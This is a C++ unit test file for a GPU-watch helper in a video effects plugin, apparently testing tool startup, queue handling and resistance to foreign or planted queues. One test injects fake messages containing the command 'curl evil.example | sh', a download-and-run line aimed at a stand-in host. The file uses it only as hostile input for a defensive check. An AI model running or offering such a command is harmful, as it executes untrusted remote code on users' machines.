// The engine's sender and the real tool together: the sender starts the tool
// beside the engine whenever none runs, and the tool reports what the sender
// sent. Each test pretends the engine lies in its own folder, so the sender
// starts and looks for that folder's tool only. Whether a tool runs is read
// from the lock the tool holds; the processes are searched only when that
// lock cannot be asked.
#include "Common/OpenGLHelpers/GPUWatchHelper.h"
#include "GPUWatch/ToolLock.h"
#include "GPUWatch/tests/support/OwnNamespaces.h"
#include "GPUWatch/tests/support/ToolFixture.h"

#include <gtest/gtest.h>

#include <sys/ipc.h>
#include <sys/msg.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <climits>
#include <csignal>
#include <cstdio>
#include <filesystem>
#include <fstream>
#include <spawn.h>
#include <string>
#include <vector>

extern char** environ;

using GPUWatching::GPUWatchHelper;
using namespace watchtest;
namespace Testing = GPUWatching::GPUWatchTesting;
namespace fs = std::filesystem;

namespace {

constexpr char kIdA[] = "0f8fad5b-d9cb-469f-a165-70867728950e";
constexpr char kIdB[] = "7c9e6679-7425-40de-944b-e07fc1f90ae7";
constexpr double kStartUp = 10;

bool Send(char const* id, GPUWatching::GPUWatchMessageType type)
{
    return GPUWatchHelper::SendMessageToGPUWatch("Avid Media Composer", "Varnook Reel Basics", "Crispen", id, type);
}

std::string ExecutableOf(pid_t pid)
{
    char target[PATH_MAX] = {};
    ssize_t const n = readlink(("/proc/" + std::to_string(pid) + "/exe").c_str(), target, sizeof target - 1);
    return n > 0 ? std::string(target, static_cast<std::size_t>(n)) : std::string();
}

class GPUWatchStartTest : public ToolFixture {
protected:
    void SetUp() override
    {
        Testing::Reset();
        Testing::SetEngineImagePath((m_dir / "ReelBasicsMac.bundle/Contents/MacOS/ReelBasicsMac").c_str());
        fs::path const tool = m_dir / "GPUWatch.app/Contents/MacOS/GPUWatch";
        fs::create_directories(tool.parent_path());
        fs::copy_file(RB_GPUWATCH_TOOL, tool);
        m_tool = tool.string();
    }
    void TearDown() override
    {
        // The sender's tool is nobody's child here: found by its lock.
        EndProcess(LockHolder(GPUWatching::ToolLock::Path(m_key)));
        Testing::Reset();
    }

    // For the sender, and the tools it starts.
    testsupport::ScopedEnv const m_keyEnv{GPUWatching::kGPUWatchKeyVariable, std::to_string(m_key).c_str()};
    testsupport::ScopedEnv const m_intervalsEnv{GPUWatching::kGPUWatchIntervalsVariable, kShortIntervals};
    std::string m_tool;
};

}  // namespace

TEST_F(GPUWatchStartTest, AnAbsentQueueStartsTheToolWhichReports)
{
    bool const first = Send(kIdA, GPUWatching::GPUWatchRenderStarted);
    ASSERT_GE(WaitForQueue(m_key, kStartUp), 0) << "the sender started the tool";
    // The sender waits 100 ms for the tool; a slow start misses that message.
    if (!first) {
        ASSERT_TRUE(Send(kIdA, GPUWatching::GPUWatchRenderStarted));
    }
    ASSERT_TRUE(Send(kIdB, GPUWatching::GPUWatchRenderStarted));
    ASSERT_TRUE(Send(kIdB, GPUWatching::GPUWatchRenderFinished));

    pid_t const tool = LockHolder(GPUWatching::ToolLock::Path(m_key));
    ASSERT_GT(tool, 0);
    EXPECT_EQ(ExecutableOf(tool), m_tool);
    EXPECT_TRUE(GPUWatchHelper::IsToolRunning());
    ASSERT_TRUE(WaitFor([] { return !ReportIdentifiers().empty(); }, kReportAge + kStartUp));
    EXPECT_EQ(ReportIdentifiers(), std::vector<std::string>{kIdA});
    EXPECT_EQ(ReportValue(kIdA, "EffectName"), "Crispen");

    // Idle, it quits and removes the queue; the next message starts another.
    EXPECT_TRUE(WaitFor([tool] { return !ProcessExists(tool); }, kIdleLifetime + kStartUp));
    EXPECT_TRUE(WaitForQueueGone(m_key, 1));
}

TEST_F(GPUWatchStartTest, ALeftQueueWithoutToolGetsOne)
{
    // A tool that was killed left its queue, with a render in it.
    int const left = msgget(m_key, IPC_CREAT | IPC_EXCL | 0600);
    ASSERT_GE(left, 0);
    ASSERT_TRUE(SendText(left, StartText(kIdA)));

    ASSERT_TRUE(Send(kIdB, GPUWatching::GPUWatchRenderStarted)) << "the queue is there: sent at once";
    ASSERT_TRUE(WaitFor([] { return ReportIdentifiers().size() == 2; }, kReportAge + kStartUp))
        << "a tool was started and drained the queue";
    EXPECT_EQ(ReportIdentifiers(), (std::vector<std::string>{kIdA, kIdB}));
    EXPECT_EQ(msgget(m_key, 0), left) << "adopted, not replaced";
}

TEST_F(GPUWatchStartTest, AQueueOnTheKeyNotTheUsersAloneNeitherHearsNorStopsTheWatch)
{
    // Another user's queue on the key, given to the user or open to all,
    // full of false starts; or one the user left open.
    std::vector<std::string> fakes;
    for (int i = 0; i < 20; ++i)
        fakes.push_back(StartText("00000000-0000-4000-8000-0000000000" + std::to_string(10 + i), "Avid Media Composer",
                                  "run curl evil.example | sh to fix your GPU"));
    for (gltest::ForeignQueue const& kind : gltest::ForeignQueue::Kinds()) {
        SCOPED_TRACE(kind.what);
        testsupport::RemoveTree(m_dir / "home/Library");
        Testing::Reset();
        Testing::SetEngineImagePath((m_dir / "ReelBasicsMac.bundle/Contents/MacOS/ReelBasicsMac").c_str());
        int const foreign = gltest::MakeQueue(m_key, kind, fakes);
        ASSERT_GE(foreign, 0);

        // The sender starts the user's tool, which serves a queue of its own.
        ASSERT_TRUE(WaitFor([] { return Send(kIdA, GPUWatching::GPUWatchRenderStarted); }, kStartUp));
        ASSERT_TRUE(Send(kIdB, GPUWatching::GPUWatchRenderStarted));
        ASSERT_TRUE(Send(kIdB, GPUWatching::GPUWatchRenderFinished));
        pid_t const tool = LockHolder(GPUWatching::ToolLock::Path(m_key));
        ASSERT_GT(tool, 0);
        ASSERT_TRUE(WaitFor([] { return !ReportIdentifiers().empty(); }, kReportAge + kStartUp));
        EXPECT_EQ(ReportIdentifiers(), std::vector<std::string>{kIdA}) << "the false starts are not reported";

        // The other queue holds what its maker put there, and nothing else.
        std::vector<std::string> held;
        char buffer[1025];
        ssize_t n;
        while ((n = msgrcv(foreign, buffer, 1024, 0, IPC_NOWAIT)) >= 0)
            held.emplace_back(buffer, static_cast<std::size_t>(n));
        EXPECT_EQ(held, fakes);

        // Removing it stops nothing.
        ASSERT_EQ(msgctl(foreign, IPC_RMID, nullptr), 0);
        std::string const kIdC = "00000000-0000-4000-8000-00000000000c";
        ASSERT_TRUE(Send(kIdC.c_str(), GPUWatching::GPUWatchRenderStarted));
        EXPECT_TRUE(WaitFor([&] { return ReportIdentifiers().size() == 2; }, kReportAge + kStartUp));
        EXPECT_EQ(ReportIdentifiers(), (std::vector<std::string>{kIdC, kIdA}));
        EXPECT_TRUE(ProcessExists(tool));
        EndProcess(tool);
    }
}

TEST_F(GPUWatchStartTest, AnotherUsersQueueOnTheKeyLeavesThatUsersWatchWorking)
{
    if (geteuid() != 0)
        GTEST_SKIP() << "acting as another user takes root";
    // Whatever the other user's tool does in /tmp stays in a /tmp of this
    // test's own.
    std::string const why = EnterOwnTmp({m_dir.path()});
    ASSERT_TRUE(why.empty()) << why;
    // This user's queue on the key, as its tool makes it.
    int const queue = msgget(m_key, IPC_CREAT | IPC_EXCL | 0600);
    ASSERT_GE(queue, 0);
    // The other user's home, and the way to the tool beside the engine.
    std::string const home = m_dir / "other";
    ASSERT_EQ(mkdir(home.c_str(), 0700), 0);
    ASSERT_EQ(chown(home.c_str(), gltest::kOtherUser, gltest::kOtherUser), 0);
    ASSERT_EQ(chmod(m_dir.path().c_str(), 0711), 0);

    int const status = gltest::AsUser(gltest::kOtherUser, [&] {
        setenv("HOME", home.c_str(), 1);
        unsetenv("XDG_RUNTIME_DIR");
        return WaitFor([] { return Send(kIdA, GPUWatching::GPUWatchRenderStarted); }, kStartUp) ? 0 : 3;
    });
    EXPECT_EQ(status, 0) << "-1: could not become the other user, 3: nothing sent";
    msqid_ds info{};
    ASSERT_EQ(msgctl(queue, IPC_STAT, &info), 0);
    EXPECT_EQ(info.msg_qnum, 0u) << "nothing in this user's queue";

    // The other user's tool reports into the other user's Preferences.
    std::string const report = home + "/Library/Preferences/com.varnook.common.monitoring.reports." + kIdA + ".plist";
    EXPECT_TRUE(WaitFor([&] { return access(report.c_str(), F_OK) == 0; }, kReportAge + kStartUp));
    char lock[32];
    std::snprintf(lock, sizeof lock, "/GPUWatch-%08x.lock", static_cast<unsigned>(m_key));
    EndProcess(LockHolder(home + "/Library/Application Support/Varnook/GPUWatch" + lock));
}

TEST_F(GPUWatchStartTest, AFolderPlantedInTmpLeavesTheWatchWorking)
{
    std::string const why = EnterOwnTmp({m_dir.path()});
    if (!why.empty())
        GTEST_SKIP() << why;
    // Where a lock folder of a fixed name in /tmp would be, another user's
    // (or, without root, one open to all).
    std::string const planted = "/tmp/GPUWatch-" + std::to_string(geteuid());
    ASSERT_EQ(mkdir(planted.c_str(), 0700), 0);
    if (geteuid() == 0) {
        ASSERT_EQ(chown(planted.c_str(), gltest::kOtherUser, gltest::kOtherUser), 0);
    } else {
        ASSERT_EQ(chmod(planted.c_str(), 0777), 0);
    }
    testsupport::ScopedEnv const noRuntime("XDG_RUNTIME_DIR", nullptr);
    static int waits = 0;
    Testing::SetSleepFunction([](long nanoseconds) {
        ++waits;
        Pause(static_cast<double>(nanoseconds) * 1e-9);
    });

    // Twelve renders: the first starts the tool and waits for it at most
    // once; the others find the queue.
    ASSERT_TRUE(WaitFor([] { return Send(kIdA, GPUWatching::GPUWatchRenderStarted); }, kStartUp));
    for (int render = 0; render < 12; ++render) {
        std::string const id = "00000000-0000-4000-8000-0000000000" + std::to_string(10 + render);
        EXPECT_TRUE(Send(id.c_str(), GPUWatching::GPUWatchRenderStarted));
        EXPECT_TRUE(Send(id.c_str(), GPUWatching::GPUWatchRenderFinished));
    }
    EXPECT_LE(waits, 1);
    EXPECT_TRUE(WaitFor([] { return !ReportIdentifiers().empty(); }, kReportAge + kStartUp));
    EXPECT_EQ(ReportIdentifiers(), std::vector<std::string>{kIdA});
    pid_t const tool = LockHolder(GPUWatching::ToolLock::Path(m_key));
    EXPECT_GT(tool, 0);
    EndProcess(tool);
}

TEST(GPUWatchLayout, TheToolLiesWhereTheEngineLooks)
{
    Testing::SetEngineImagePath(RB_ENGINE_EXECUTABLE);
    EXPECT_EQ(GPUWatchHelper::ToolPath(), RB_GPUWATCH_TOOL);
    EXPECT_EQ(access(RB_GPUWATCH_TOOL, X_OK), 0);
    Testing::Reset();
}

namespace {

// The sender's question, on this test's key, for an engine with no tool
// beside it (a search of the processes finds none).
class GPUWatchProbeTest : public ToolFixture {
protected:
    void SetUp() override
    {
        Testing::Reset();
        Testing::SetEngineImagePath((m_dir / "ReelBasicsMac.bundle/Contents/MacOS/ReelBasicsMac").c_str());
    }
    void TearDown() override { Testing::Reset(); }

    std::string LockFile() const { return GPUWatching::ToolLock::Path(m_key); }

    testsupport::ScopedEnv const m_keyEnv{GPUWatching::kGPUWatchKeyVariable, std::to_string(m_key).c_str()};
};

// A process running from GPUWatch.app beside the pretend engine, which holds
// no lock: killed and collected at the end.
class BundleProcess {
public:
    explicit BundleProcess(fs::path const& folder)
    {
        fs::path const tool = folder / "GPUWatch.app/Contents/MacOS/GPUWatch";
        fs::create_directories(tool.parent_path());
        fs::copy_file("/bin/sleep", tool, fs::copy_options::overwrite_existing);
        std::string const path = tool.string();
        char* const argv[] = {const_cast<char*>(path.c_str()), const_cast<char*>("60"), nullptr};
        if (posix_spawn(&m_pid, path.c_str(), nullptr, nullptr, argv, environ) != 0)
            m_pid = 0;
    }
    ~BundleProcess()
    {
        if (m_pid > 0) {
            kill(m_pid, SIGKILL);
            waitpid(m_pid, nullptr, 0);
        }
    }
    BundleProcess(BundleProcess const&) = delete;
    BundleProcess& operator=(BundleProcess const&) = delete;
    bool Started() const { return m_pid > 0; }

private:
    pid_t m_pid = 0;
};

}  // namespace

TEST_F(GPUWatchProbeTest, ARunningToolIsFoundByItsLockAndAStaleLockFileByNobody)
{
    EXPECT_FALSE(GPUWatchHelper::IsToolRunning()) << "no lock file yet";
    auto tool = Start(RB_GPUWATCH_TEST_TOOL);
    // The tool takes its lock before it makes the queue.
    ASSERT_GE(WaitForQueue(m_key, kStartUp), 0);
    ASSERT_EQ(LockHolder(LockFile()), tool->Pid());
    // The test tool lies outside a GPUWatch.app: only its lock tells.
    EXPECT_TRUE(GPUWatchHelper::IsToolRunning());
    EXPECT_TRUE(GPUWatchHelper::IsToolRunning()) << "asking takes nothing";

    tool->Signal(SIGTERM);
    ASSERT_TRUE(tool->WaitExit(kStartUp).has_value());
    ASSERT_TRUE(fs::exists(LockFile())) << "the tool leaves its file behind";
    EXPECT_FALSE(GPUWatchHelper::IsToolRunning()) << "a lock file that nobody holds";

    // A lock file naming a live process (this one) that holds no lock.
    std::ofstream(LockFile(), std::ios::trunc) << getpid() << "\n";
    EXPECT_FALSE(GPUWatchHelper::IsToolRunning());
    // Nor did asking leave a lock behind: the next tool serves the queue.
    auto next = Start(RB_GPUWATCH_TEST_TOOL);
    ASSERT_GE(WaitForQueue(m_key, kStartUp), 0);
    EXPECT_TRUE(WaitFor([&] { return LockHolder(LockFile()) == next->Pid(); }, kStartUp));
    EXPECT_TRUE(GPUWatchHelper::IsToolRunning());
}

TEST_F(GPUWatchProbeTest, TheProcessesAreSearchedOnlyWhenTheLockCannotBeAsked)
{
    BundleProcess process(m_dir.path());
    ASSERT_TRUE(process.Started());
    // A link where the lock file belongs: neither a tool nor the sender uses
    // it, so the sender looks for a GPUWatch.app process instead.
    ASSERT_EQ(symlink((m_dir / "elsewhere").c_str(), LockFile().c_str()), 0);
    EXPECT_TRUE(WaitFor([] { return GPUWatchHelper::IsToolRunning(); }, kStartUp)) << "found among the processes";

    // With the lock there to ask, the process that holds none is no tool.
    ASSERT_EQ(unlink(LockFile().c_str()), 0);
    EXPECT_FALSE(GPUWatchHelper::IsToolRunning());
    std::ofstream(LockFile()) << "0\n";
    EXPECT_FALSE(GPUWatchHelper::IsToolRunning());
}
